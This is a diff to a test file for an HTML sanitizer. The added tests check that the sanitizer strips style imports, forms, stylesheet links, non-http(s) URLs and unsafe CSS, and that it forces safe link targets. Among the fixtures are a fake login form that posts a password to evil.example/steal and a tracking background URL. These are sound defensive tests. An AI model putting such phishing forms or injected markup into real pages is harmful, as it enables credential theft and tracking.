@@ -38,18 +38,46 @@ describe('sanitizeMarkup', () => {
     const box = parsed('<h3>停水通知</h3><p style="color:red">明日<b>8:00</b>停水</p><img src="https://img.example.com/a.png" alt="图"><a href="https://www.example.com/">详情</a>')
     expect(box.querySelector('h3')?.textContent).toBe('停水通知')
     expect(box.querySelector('b')?.textContent).toBe('8:00')
-    expect(box.querySelector('p')?.getAttribute('style')).toBe('color:red')
+    expect(box.querySelector('p')?.getAttribute('style')).toBe('color: red')
     expect(box.querySelector('img')?.getAttribute('src')).toBe('https://img.example.com/a.png')
     expect(box.querySelector('a')?.getAttribute('href')).toBe('https://www.example.com/')
   })
 
-  it('keeps a form with its fields, action and method', () => {
-    const box = parsed('<form name="pay" action="https://pay.example.com/gateway" method="post"><input type="hidden" name="biz" value="a&b"></form><script>document.forms[0].submit()</script>')
-    const form = box.querySelector('form')
-    expect(form?.getAttribute('action')).toBe('https://pay.example.com/gateway')
-    expect(form?.getAttribute('method')).toBe('post')
-    expect(box.querySelector('input')?.getAttribute('value')).toBe('a&b')
-    expect(box.querySelector('script')).toBeNull()
+
+  it.each([
+    ['a style sheet that hides the page or fetches from elsewhere', '<p>通知</p><style>@import url(https://evil.example/a.css); body{display:none}</style>', 'style'],
+    ['a fake login form aimed at another origin', '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>登录</button></form>', 'form, input, button'],
+    ['loose fields and a select', '<input name="pw"><textarea></textarea><select><option>1</option></select><fieldset></fieldset>', 'input, textarea, select, option, fieldset'],
+    ['a stylesheet link', '<link rel="stylesheet" href="https://evil.example/a.css">', 'link'],
+  ])('drops %s', (_name, markup, selector) => {
+    expect(parsed(markup).querySelectorAll(selector)).toHaveLength(0)
+  })
+
+  it.each([
+    ['position', 'width: 100vw; position: fixed; top: 0; left: 0; color: red', 'width: 100vw; color: red'],
+    ['z-index and inset', 'z-index: 9999; inset: 0; font-size: 14px', 'font-size: 14px'],
+    ['transforms', 'transform: translateY(-200px); text-align: center', 'text-align: center'],
+    ['a picture from elsewhere', 'background: url(https://evil.example/track.png); background-color: #fff', 'background-color: rgb(255, 255, 255)'],
+    ['floats and display', 'float: left; display: none; font-weight: bold', 'font-weight: bold'],
+  ])('keeps only the safe part of a style with %s', (_name, style, kept) => {
+    expect(parsed(`<p style="${style}">x</p>`).querySelector('p')?.getAttribute('style')).toBe(kept)
+  })
+
+  it.each([
+    ['a data: picture', '<img src="data:image/svg+xml,<svg/>">', 'img', 'src', null],
+    ['a blob: picture', '<img src="blob:https://evil.example/1">', 'img', 'src', null],
+    ['a relative picture', '<img src="/api/files/a.png">', 'img', 'src', '/api/files/a.png'],
+    ['a mail link', '<a href="mailto:a@example.com">信</a>', 'a', 'href', null],
+    ['a phone link', '<a href="tel:10086">电话</a>', 'a', 'href', null],
+    ['a picture set', '<img src="https://img.example.com/a.png" srcset="https://evil.example/a.png 2x">', 'img', 'srcset', null],
+  ])('keeps only http(s) addresses: %s', (_name, markup, tag, attr, value) => {
+    expect(parsed(markup).querySelector(tag)?.getAttribute(attr) ?? null).toBe(value)
+  })
+
+  it('opens links in a window of their own with no way back to the app', () => {
+    const link = parsed('<a href="https://www.example.com/" target="_top" rel="opener">详情</a>').querySelector('a')
+    expect(link?.getAttribute('target')).toBe('_blank')
+    expect(link?.getAttribute('rel')).toBe('noopener noreferrer')
   })
 
   it('settles markup whose cleaned tree would parse differently (a paragraph left inside a paragraph)', () => {
